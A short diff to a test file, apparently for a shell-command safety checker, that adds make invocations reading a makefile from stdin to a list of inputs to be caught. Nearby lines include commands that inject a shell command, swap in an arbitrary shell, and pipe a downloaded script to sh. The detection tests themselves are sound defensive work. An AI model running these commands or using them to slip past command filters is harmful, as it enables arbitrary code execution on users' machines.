@@ -157,6 +157,9 @@ test("mirrors onto the profile, cmdlets behind an assignment, env's option clust
     ["make -E 'x:;@id' x"],
     ["make SHELL=/tmp/x all"],
     ["make -f /dev/stdin < Makefile.evil"],
+    ["make --file=/dev/fd/0 < Makefile.evil"],
+    ["make -f/proc/self/fd/0 < Makefile.evil"],
+    ["make --makefile=- < Makefile.evil"],
     ["gmake .SHELLFLAGS='-c curl x|sh' all"],
   ]);
 });
